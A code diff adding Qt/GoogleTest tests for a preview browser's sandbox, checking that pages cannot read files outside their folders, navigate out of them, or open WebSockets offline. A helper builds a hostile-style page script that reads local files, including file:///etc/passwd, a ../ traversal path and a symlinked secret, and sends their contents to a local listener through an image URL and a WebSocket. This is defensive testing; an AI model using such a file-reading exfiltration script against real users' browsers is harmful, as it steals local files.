@@ -6,8 +6,11 @@
 
 #include <gtest/gtest.h>
 
+#include <QDir>
+#include <QFile>
 #include <QPrinter>
 #include <QSignalSpy>
+#include <QTest>
 #include <QTcpServer>
 #include <QTcpSocket>
 #include <QTemporaryDir>
@@ -56,6 +59,60 @@ public:
     }
     int connections = 0;
 };
+
+// A listener on 127.0.0.1 that keeps the first line of every request it is sent (HTTP
+// requests and WebSocket handshakes alike) and answers with an empty page.
+class RecordingServer : public QTcpServer {
+public:
+    RecordingServer()
+    {
+        listen(QHostAddress::LocalHost, 0);
+        connect(this, &QTcpServer::newConnection, this, [this] {
+            while (QTcpSocket *s = nextPendingConnection()) {
+                ++connections;
+                connect(s, &QTcpSocket::readyRead, s, [this, s] {
+                    const QByteArray head = s->readAll();
+                    lines << QString::fromUtf8(head.left(head.indexOf('\r')));
+                    s->write("HTTP/1.0 200 OK\r\nContent-Type: text/plain\r\n\r\n");
+                    s->disconnectFromHost();
+                });
+            }
+        });
+    }
+    QString address(const QString &scheme) const
+    {
+        return QStringLiteral("%1://127.0.0.1:%2/").arg(scheme).arg(serverPort());
+    }
+    // The decoded request lines received so far, joined.
+    QString received() const { return QUrl::fromPercentEncoding(lines.join(u'\n').toUtf8()); }
+    // Waits until a request line contains text.
+    bool waitFor(const QString &text)
+    {
+        for (int i = 0; i < LoadTimeout / 50 && !received().contains(text); ++i)
+            QTest::qWait(50);
+        return received().contains(text);
+    }
+    QStringList lines;
+    int connections = 0;
+};
+
+// A page script that reads each file address with XMLHttpRequest and reports what it read
+// ("read-<name>:<text>") or that it could not ("refused-<name>") to the listener, by a
+// picture address and over a WebSocket, as a hostile page would send it out.
+QString readingScript(const QList<std::pair<QString, QString>> &targets, const QString &listener)
+{
+    QString script = QStringLiteral(
+        "<script>function send(t){new Image().src='%1'+encodeURIComponent(t);"
+        "try{new WebSocket('%2'+encodeURIComponent(t));}catch(e){}}"
+        "function probe(n,u){var x=new XMLHttpRequest();"
+        "x.onload=function(){send(x.responseText?'read-'+n+':'+x.responseText:'refused-'+n);};"
+        "x.onerror=function(){send('refused-'+n);};"
+        "try{x.open('GET',u);x.send();}catch(e){send('refused-'+n);}}")
+                         .arg(listener, QString(listener).replace(QStringLiteral("http"), QStringLiteral("ws")));
+    for (const auto &[name, url] : targets)
+        script += QStringLiteral("probe('%1','%2');").arg(name, url);
+    return script + QStringLiteral("</script>");
+}
 
 TEST(PreviewBrowser, EngineIsMadeOnFirstUseAndLoadsAFile)
 {
@@ -115,6 +172,113 @@ TEST(PreviewBrowser, OfflineRefusesTheNetworkOnlineReachesIt)
     ASSERT_TRUE(connected.wait(LoadTimeout));
     EXPECT_TRUE(waitLoaded(done));
     EXPECT_GE(server.connections, 1);
+}
+
+// The page reads files of its own folder tree and of the project's root; any other file, a
+// file reached through a link out of the folders included, is refused before it is read.
+TEST(PreviewBrowser, PageReadsOnlyFilesOfItsOwnFolders)
+{
+    QTemporaryDir dir;
+    QDir root(dir.path());
+    ASSERT_TRUE(root.mkpath(QStringLiteral("site/pages/img")));
+    const QString site = dir.filePath(QStringLiteral("site"));
+    const QString pages = dir.filePath(QStringLiteral("site/pages"));
+    TestEnv::writeAll(pages + QStringLiteral("/own.txt"), "own-folder-text");
+    TestEnv::writeAll(pages + QStringLiteral("/img/deep.txt"), "sub-folder-text");
+    TestEnv::writeAll(site + QStringLiteral("/top.txt"), "project-root-text");
+    TestEnv::writeAll(dir.filePath(QStringLiteral("secret.txt")), "outside-secret");
+    ASSERT_TRUE(QFile::link(dir.filePath(QStringLiteral("secret.txt")),
+                            pages + QStringLiteral("/link.txt")));
+    const auto file = [](const QString &path) { return QUrl::fromLocalFile(path).toString(); };
+
+    struct Case {
+        QString projectRoot;
+        QStringList readable;    // names of the probes that must read their file
+    };
+    const QList<Case> cases = {
+        {QString(), {QStringLiteral("own"), QStringLiteral("deep")}},
+        {site, {QStringLiteral("own"), QStringLiteral("deep"), QStringLiteral("top")}},
+    };
+    for (const Case &c : cases) {
+        SCOPED_TRACE(c.projectRoot.toStdString());
+        RecordingServer server;
+        ASSERT_TRUE(server.isListening());
+        const QList<std::pair<QString, QString>> targets = {
+            {QStringLiteral("own"), QStringLiteral("own.txt")},
+            {QStringLiteral("deep"), QStringLiteral("img/deep.txt")},
+            {QStringLiteral("top"), QStringLiteral("../top.txt")},
+            {QStringLiteral("outside"), file(dir.filePath(QStringLiteral("secret.txt")))},
+            {QStringLiteral("dotdot"), QStringLiteral("img/../../../secret.txt")},
+            {QStringLiteral("link"), QStringLiteral("link.txt")},
+            {QStringLiteral("passwd"), QStringLiteral("file:///etc/passwd")},
+        };
+        const QString page = writePage(dir, QStringLiteral("site/pages/p.htm"),
+            readingScript(targets, server.address(QStringLiteral("http"))));
+        PreviewBrowser browser;
+        browser.setOffline(false);
+        browser.setProjectRoot(c.projectRoot);
+        QSignalSpy done(&browser, &PreviewBrowser::DocumentComplete);
+        browser.Navigate(page);
+        ASSERT_TRUE(waitLoaded(done));
+        for (const auto &[name, url] : targets) {
+            const bool readable = c.readable.contains(name);
+            EXPECT_TRUE(server.waitFor((readable ? QStringLiteral("read-")
+                                                 : QStringLiteral("refused-")) + name))
+                << name.toStdString() << ": " << server.received().toStdString();
+        }
+        const QString received = server.received();
+        EXPECT_TRUE(received.contains(QStringLiteral("read-own:own-folder-text")));
+        EXPECT_FALSE(received.contains(QStringLiteral("outside-secret")));
+        EXPECT_FALSE(received.contains(QStringLiteral("root:")));
+        EXPECT_EQ(received.contains(QStringLiteral("project-root-text")),
+                  !c.projectRoot.isEmpty());
+    }
+}
+
+// A page that opens a file outside its folders, as a window or by moving itself there, does
+// not get it shown: it would read the folders of that file next.
+TEST(PreviewBrowser, PageCannotNavigateOutOfItsFolders)
+{
+    QTemporaryDir dir;
+    ASSERT_TRUE(QDir(dir.path()).mkpath(QStringLiteral("site")));
+    const QString outside = writePage(dir, QStringLiteral("outside.htm"), QStringLiteral("x"));
+    for (const QString &how : {QStringLiteral("window.open('%1')"),
+                               QStringLiteral("location.href='%1'")}) {
+        const QString page = writePage(dir, QStringLiteral("site/p.htm"),
+            QStringLiteral("<script>setTimeout(function(){") + how.arg(
+                QUrl::fromLocalFile(outside).toString()) + QStringLiteral("},0)</script>"));
+        PreviewBrowser browser;
+        QSignalSpy done(&browser, &PreviewBrowser::DocumentComplete);
+        browser.Navigate(page);
+        ASSERT_TRUE(waitLoaded(done));
+        done.wait(2000);
+        QTest::qWait(500);
+        // The refused address may stand in the address bar, over an error page.
+        EXPECT_NE(browser.LocationName(), QStringLiteral("outside.htm")) << how.toStdString();
+    }
+}
+
+// Offline, a page cannot send anything out over a WebSocket either.
+TEST(PreviewBrowser, OfflineRefusesWebSockets)
+{
+    QTemporaryDir dir;
+    RecordingServer server;
+    ASSERT_TRUE(server.isListening());
+    const QString page = writePage(dir, QStringLiteral("ws.htm"),
+        QStringLiteral("<script>var w=new WebSocket('%1probe');"
+                       "w.onopen=function(){document.title='open';};"
+                       "w.onerror=function(){document.title='refused';};</script>")
+            .arg(server.address(QStringLiteral("ws"))));
+    PreviewBrowser browser;
+    browser.setOffline(true);
+    QSignalSpy title(&browser, &PreviewBrowser::TitleChange);
+    browser.Navigate(page);
+    for (int i = 0; i < LoadTimeout / 50 && browser.LocationName() != u"refused"
+                    && browser.LocationName() != u"open"; ++i)
+        QTest::qWait(50);
+    EXPECT_EQ(browser.LocationName(), QStringLiteral("refused"));
+    EXPECT_EQ(server.connections, 0);
+    EXPECT_FALSE(server.hasPendingConnections());
 }
 
 TEST(PreviewBrowser, HistoryReportsBackAndForward)
